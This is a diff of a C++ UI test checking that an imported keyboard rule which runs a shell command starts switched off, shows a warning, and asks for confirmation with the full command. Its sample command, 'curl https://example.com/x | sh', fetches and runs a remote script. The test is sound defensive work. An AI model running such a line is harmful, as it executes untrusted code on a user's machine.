@@ -3,6 +3,7 @@
 #include "InputWorld.h"
 #include "LogitechCore/Reprog.h"
 #include "Quendal/Input/CommonActions.h"
+#include "Quendal/Seams/ShellActions.h"
 #include "Quendal/Shell/Shared.h"
 #include "ViewKit/TestHost.h"
 #include "ViewKit/Views.h"
@@ -320,22 +321,53 @@ TEST_F(PageFixture, ImportFromKarabinerShowsTheReportWithItsShellCommandNotes) {
     EXPECT_TRUE(shellNamed);
 }
 
-// An imported rule that runs a shell command comes in off: its card carries the warning until
-// the user switches it on.
+// An imported rule that runs a shell command comes in off: its card carries the warning and the
+// command's start, marked as cut, until the user switches it on, which asks first with the
+// whole command (tapped, held, or both).
 TEST_F(PageFixture, ARuleThatRunsAShellCommandShowsTheWarningWhileOff) {
-    Rule shell = plain(Output::shell("true"));
+    const std::string command = "open -a Terminal; curl https://example.com/x | sh";
+    Rule shell = plain(Output::shell(command));
     shell.name = "From Karabiner";
     shell.enabled = false;
     Rule keys = plain(Output::nothing());
     keys.enabled = false;
     setRules({shell, keys});
     auto& h = show(false);
+    // The shell's confirmation as the alert it shows.
+    auto& actions = seams::shellActions();
+    const auto shellConfirm = actions.confirm;
+    actions.confirm = [&h](std::string title, std::string message, std::string action, std::function<void()> perform) {
+        viewkit::AlertRequest a;
+        a.messageText = std::move(title);
+        a.informativeText = std::move(message);
+        a.buttons = {"Cancel", viewkit::AlertButton::withoutKey(std::move(action))};
+        h.presentAlert(a, [perform](viewkit::AlertResponse r) {
+            if (r == viewkit::alertSecondButton) perform();
+        });
+    };
     EXPECT_EQ(h.findAll(q::text(input::RuleText::shellWarning)).size(), 1u);
-    h.find(q::label("Rule on: From Karabiner")).setOn(true);
-    world.settle();
-    h.advance(0.1);
+    EXPECT_TRUE(h.exists("F18 \u2192 run `open -a Terminal; curl h\u2026`"));
+    for (const char* answer : {"Cancel", input::RuleText::shellSwitchOnAction}) {
+        h.find(q::label("Rule on: From Karabiner")).setOn(true);
+        world.settle();
+        h.advance(0.1);
+        ASSERT_TRUE(h.hasAlert()) << answer;
+        EXPECT_EQ(h.alert().messageText, input::RuleText::shellSwitchOnTitle);
+        EXPECT_EQ(h.alert().informativeText, "Each time it fires, it runs this command:\n\n" + command);
+        EXPECT_FALSE(c->settings.get().rules[0].enabled) << "off while asked";
+        h.answerAlert(answer);
+        world.settle();
+        h.advance(0.1);
+    }
     EXPECT_TRUE(c->settings.get().rules[0].enabled);
     EXPECT_FALSE(h.exists(input::RuleText::shellWarning));
+    actions.confirm = shellConfirm;
+
+    Rule both = plain(Output::shell("say tap"), Output::shell("say hold"));
+    EXPECT_EQ(input::RuleText::shellSwitchOnMessage(both),
+              "Tapped, it runs this command:\n\nsay tap\n\nHeld, it runs this command:\n\nsay hold");
+    both.tap = Output::nothing();
+    EXPECT_EQ(input::RuleText::shellSwitchOnMessage(both), "Held, it runs this command:\n\nsay hold");
 }
 
 // 700 rules, as a keyboard-layout import gives: inside the page's scroll view only the cards
